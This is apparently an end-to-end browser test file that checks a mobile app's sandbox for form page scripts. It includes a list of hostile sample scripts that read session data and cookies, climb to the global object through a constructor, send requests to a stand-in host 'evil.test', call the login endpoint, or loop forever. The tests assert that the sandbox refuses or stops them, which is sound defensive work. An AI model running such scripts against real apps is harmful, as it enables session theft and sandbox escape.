import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { startApp, type AppSession } from './harness'
import { forgetEverything, sessionToken, signIn, stored, waitForRoute } from './session'

// Outer forms whose layouts carry page scripts, tried in Chromium on a phone-sized viewport
// against the local server: the demo page's four forms, hostile scripts, failing hooks, the back key.
const TRANSFER = { entity: 'e__zjtb', layouttype: '30002' }
const TRANSFER_FORM = `views/share/applets/render-index?entityName=e__zjtb&formtype=add&layouttype=30002&operationtype=0`

// a page opened afresh starts the whole app, which takes its time on a busy machine
describe('page scripts of outer forms in the browser', { timeout: 240_000 }, () => {
  let app: AppSession
  const page = () => app.page
  const sent: URL[] = []
  // the test's own session for reading back what was saved; it signs in once, before any log is read
  let readerToken = ''

  beforeAll(async () => {
    app = await startApp()
    readerToken = (await (await app.context.request.get(`${app.url}/appLogin/login?mobilePhone=13800000001&password=demo123`)).json()).data.loginToken
    // one sign-in with a remembered password: every test opens its page afresh on it
    await forgetEverything(app)
    await signIn(app)
    app.page.on('request', (request) => sent.push(new URL(request.url())))
  })
  afterAll(async () => {
    await app?.close()
  })
  beforeEach(() => {
    sent.length = 0
  })

  async function control(path: string, body: unknown = {}) {
    const res = await app.context.request.post(`${app.url}${path}`, { data: body })
    return res.json()
  }

  async function count(entity: string): Promise<number> {
    const qs = new URLSearchParams({ loginToken: readerToken, entity, fields: 'id', page_no: '1', page_size: '200' })
    const found = await (await app.context.request.post(`${app.url}/gw/entity/adv-queryZn?${qs}`, { data: { type: 'AND', filters: [], children: [] } })).json()
    return found.data.data.length
  }

  const field = (root: Page | Locator, label: string) => root.locator('.field', { has: root.locator('.field__label', { hasText: label }) }).first()
  const submit = (p: Page) => p.locator('.form-button__button', { hasText: '提交' }).first()
  const hint = (p: Page) => p.locator('.reminder-frame__text').first()
  const toast = (p: Page) => p.locator('.uni-toast, .uni-sample-toast').last()
  // the script's own dates are on the organisation's clock (UTC+8), not the browser's
  const today = (p: Page) => p.evaluate(() => new Date(Date.now() + 8 * 3600_000).toISOString().slice(0, 10))

  /** Opens the route as the app's first page: nothing of the landing page's loading is left over it. */
  async function openFresh(route: string) {
    const path = route.split('?')[0]
    await app.open(route)
    await page().reload()
    // the previous case's submit moves to its result page a moment after the save; on a busy
    // machine that move can land between the open and the reload: open the route once more
    const late = await page()
      .waitForFunction((p) => ['views/login/login', 'prompt_type=submit', p].some((part) => location.hash.includes(part)), path, { timeout: 90_000 })
      .then(() => page().evaluate(() => location.hash.includes('prompt_type=submit')))
      .catch(() => false)
    if (late) {
      await app.open(route)
      await page().reload()
    }
    // a busy machine may take its time to start the app; one that lost the session meanwhile signs
    // in again. Any other page is a fault, which the poll names by its address
    const hash = () => page().evaluate(() => location.hash)
    const where = async () => {
      const shown = await hash()
      return shown.includes(path) ? 'the page' : shown.includes('views/login/login') ? 'the login page' : shown
    }
    await expect.poll(where, { timeout: 90_000 }).toMatch(/^the (page|login page)$/)
    if (!(await hash()).includes(path)) {
      await signIn(app)
      await app.open(route)
      await page().reload()
      await waitForRoute(app, path)
    }
  }

  /** The back key as the kit delivers it to the page (the H5 build has no key of its own): the page's hook, then back. */
  async function pressBack(p: Page) {
    await p.evaluate(() => {
      let inst = (document.querySelector('.render-index') as unknown as { __vueParentComponent?: Record<string, any> } | null)?.__vueParentComponent
      while (inst && !Array.isArray(inst.onBackPress)) inst = inst.parent
      const hooks = (inst?.onBackPress ?? []) as ((e: { from: string }) => unknown)[]
      if (!hooks.map((hook) => hook({ from: 'backbutton' })).includes(true)) history.back()
    })
  }

  async function fillAmount(p: Page, label: string, amount: string) {
    const input = field(p, label).locator('input').first()
    await input.fill(amount)
    await input.blur()
  }

  it('shows the demo forms: 资金盘点 dated by its script, asking before it saves, and 转账 with its own script', async () => {
    const p = page()
    await openFresh('views/demos/Demo')
    const day = await today(p)
    await expect.poll(() => field(p, '盘点日期').innerText(), { timeout: 30_000 }).toContain(day)
    const before = await count('e__zjpd')
    await fillAmount(p, '实际账户金额', '1200')
    await submit(p).click()
    await p.locator('.uni-modal', { hasText: '确认提交本次资金盘点吗？' }).waitFor()
    await p.locator('.uni-modal__btn', { hasText: '取消' }).click()
    await expect.poll(() => submit(p).isEnabled()).toBe(true)
    expect(await count('e__zjpd')).toBe(before)
    await submit(p).click()
    await p.locator('.uni-modal__btn_primary', { hasText: '确认' }).click()
    await expect.poll(() => count('e__zjpd'), { timeout: 30_000 }).toBe(before + 1)

    await openFresh('views/demos/Demo')
    await expect.poll(() => field(p, '盘点日期').innerText(), { timeout: 30_000 }).toContain(day)
    // the other three forms come 2 s after the page is ready; a swipe brings 转账
    await p.locator('.demo__title', { hasText: '转账' }).waitFor()
    await expect.poll(() => p.locator('.field__label', { hasText: '调拨金额' }).count(), { timeout: 30_000 }).toBeGreaterThan(0)
    const box = await p.locator('.demo__swiper').boundingBox()
    if (!box) throw new Error('no slide shown')
    const cdp = await app.context.newCDPSession(p)
    const y = box.y + 40
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x: box.x + box.width - 20, y }] })
    for (let i = 1; i <= 10; i++) {
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: box.x + box.width - 20 - (i * (box.width - 60)) / 10, y }] })
    }
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
    await expect.poll(() => p.locator('.demo__title--on').innerText(), { timeout: 5000 }).toBe('转账')
    const typed = (slide: number) =>
      p.evaluate(
        (n) => Array.from(document.querySelectorAll('uni-swiper-item')[n]?.querySelectorAll('input') ?? []).map((i) => (i as HTMLInputElement).value),
        slide,
      )
    await expect.poll(() => typed(1), { timeout: 30_000 }).toEqual(['', '账户间转账'])
    // 资金盘点's note is its own: the transfer script acted on its form alone
    expect(await typed(0)).toEqual(['', ''])
  })

  const HOSTILE: [string, string, RegExp][] = [
    ['reads the session record', `var r = this.$storage.get('userinfo'); this.$msg('none', 'got:' + JSON.stringify(r.data));`, /^got:""$/],
    ['asks for the token getter', `var r = this.$store.getGetter('loginUser/token'); this.$msg('none', 'got:' + r.msg);`, /not match param "name"/],
    ['reaches for the kit', `globalThis.uni.getStorageSync('userinfo');`, /^runMain error: (ReferenceError|TypeError)/],
    ['reaches for the window', `window.localStorage.getItem('userinfo');`, /^runMain error: (ReferenceError|TypeError)/],
    ['reads the cookies', `this.$msg('none', 'got:' + document.cookie);`, /^runMain error: (ReferenceError|TypeError)/],
    [
      'climbs to the global object',
      `var g = this.$msg.constructor.constructor('return globalThis')(); g.uni.getStorageSync('userinfo');`,
      /^runMain error: (ReferenceError|TypeError)/,
    ],
    ['sends to another host with "@"', `var r = this.$require.intraDomain('@evil.test/x', 'get'); this.$msg('none', 'got:' + r.msg);`, /not match param "url"/],
    [
      'sends to another host with "//"',
      `var r = this.$require.intraDomain('//evil.test/x', 'get'); this.$msg('none', 'got:' + r.msg);`,
      /not match param "url"/,
    ],
    [
      'calls the login',
      `var r = this.$require.intraDomain('/appLogin/login', 'post', {}, { mobilePhone: '13800000001', password: 'demo123' }); this.$msg('none', 'got:' + r.msg);`,
      /not match param "url"/,
    ],
    ['never stops', `while (true) {}`, /^runMain error: InternalError: interrupted/],
    [
      'grows a list without end',
      `var a = []; while (true) a.push('xxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxxx' + a.length);`,
      /^runMain error: InternalError: (interrupted|out of memory)/,
    ],
  ]

  it.each(HOSTILE)('a script that %s is refused or stopped with a message, and the form still fills and submits', async (_name, body, shown) => {
    await control('/__test/page-script', { ...TRANSFER, pageScript: `var main = { onLoad: function () { ${body} } };` })
    await control('/__test/request-log/clear')
    const p = page()
    const token = await sessionToken(p)
    await openFresh(TRANSFER_FORM)
    const message = shown.source.startsWith('^runMain') ? hint(p) : toast(p)
    await expect.poll(() => message.innerText().catch(() => ''), { timeout: 30_000 }).toMatch(shown)
    expect(await message.innerText()).not.toContain(token)
    const before = await count('e__zjtb')
    await fillAmount(p, '调拨金额', '88')
    await submit(p).click()
    await expect.poll(() => count('e__zjtb'), { timeout: 30_000 }).toBe(before + 1)
    // nothing left 127.0.0.1, and every call the server saw is the app's own
    expect(app.outside).toEqual([])
    const log = (await (await app.context.request.get(`${app.url}/__test/request-log`)).json()) as { path: string; token: boolean }[]
    expect(log.filter((entry) => entry.path.startsWith('/appLogin/'))).toEqual([])
    expect(sent.filter((url) => url.hostname !== '127.0.0.1')).toEqual([])
  })

  it('keeps a form usable whose onLoad throws: it shows and submits', async () => {
    await control('/__test/page-script', {
      ...TRANSFER,
      pageScript: `var main = { onLoad: function () { throw new Error('加载失败') }, onSubmit: function (next) {} };`,
    })
    const p = page()
    await openFresh(TRANSFER_FORM)
    await expect
      .poll(
        () =>
          hint(p)
            .innerText()
            .catch(() => ''),
        { timeout: 30_000 },
      )
      .toBe('runMain error: Error: 加载失败')
    const before = await count('e__zjtb')
    await fillAmount(p, '调拨金额', '66')
    await submit(p).click()
    await expect.poll(() => count('e__zjtb'), { timeout: 30_000 }).toBe(before + 1)
  })

  it('a long error hint, once it has slid away, leaves the fields below it to be tapped and typed in', async () => {
    const long = '字段校验失败'.repeat(40)
    await control('/__test/page-script', { ...TRANSFER, pageScript: `var main = { onLoad: function () { throw new Error('${long}') } };` })
    const p = page()
    await openFresh(TRANSFER_FORM)
    await p.locator('.reminder-frame__text', { hasText: '字段校验失败' }).waitFor({ timeout: 30_000 })
    await expect.poll(() => p.locator('.reminder-frame__box').evaluate((el) => getComputedStyle(el).opacity), { timeout: 10_000 }).toBe('0')
    // the box is taller than the distance it hides above the window
    expect(await p.locator('.reminder-frame__box').evaluate((el) => el.getBoundingClientRect().bottom)).toBeGreaterThan(0)
    const amount = field(p, '调拨金额').locator('input').first()
    await amount.click({ timeout: 5_000 })
    await p.keyboard.type('55')
    await expect.poll(() => amount.inputValue()).toBe('55')
    await p.screenshot({ path: '/tmp/account-hint-gone.png' })
  })

  it('shows the message of an onSubmit that throws, frees 提交 and saves nothing', async () => {
    await control('/__test/page-script', { ...TRANSFER, pageScript: `var main = { onSubmit: function (next) { this.nothing.here(); next() } };` })
    const p = page()
    await openFresh(TRANSFER_FORM)
    await p.locator('.field__label', { hasText: '调拨金额' }).waitFor()
    await expect.poll(() => p.evaluate(() => document.querySelector('.rs-module')?.getAttribute('data-script')), { timeout: 30_000 }).toBe('on')
    const before = await count('e__zjtb')
    await fillAmount(p, '调拨金额', '77')
    await expect
      .poll(
        async () => {
          await submit(p).click()
          return hint(p)
            .innerText()
            .catch(() => '')
        },
        { timeout: 30_000 },
      )
      .toMatch(/^runMain error: TypeError/)
    expect(await submit(p).isEnabled()).toBe(true)
    await p.waitForTimeout(1500)
    expect(await count('e__zjtb')).toBe(before)
  })

  it('runs onExit on the back key: its own key is set and the page goes back', async () => {
    await control('/__test/page-script', {
      ...TRANSFER,
      pageScript: `var main = { onLoad: function () { this.$storage.set('ready', 1) }, onExit: function () { this.$storage.set('left', 'yes') } };`,
    })
    const p = page()
    await openFresh('views/my/my')
    await app.open(TRANSFER_FORM)
    await waitForRoute(app, 'views/share/applets/render-index')
    const keys = async () => p.evaluate(() => Object.keys(localStorage).filter((k) => k.startsWith('pageScript@')))
    await expect.poll(() => keys(), { timeout: 30_000 }).toContainEqual(expect.stringMatching(/@e__zjtb@30002@ready$/))
    await pressBack(p)
    await waitForRoute(app, 'views/my/my')
    const left = (await keys()).find((k) => k.endsWith('@left'))
    expect(left).toBeDefined()
    expect(await stored(p, left!)).toBe('yes')
  })
})
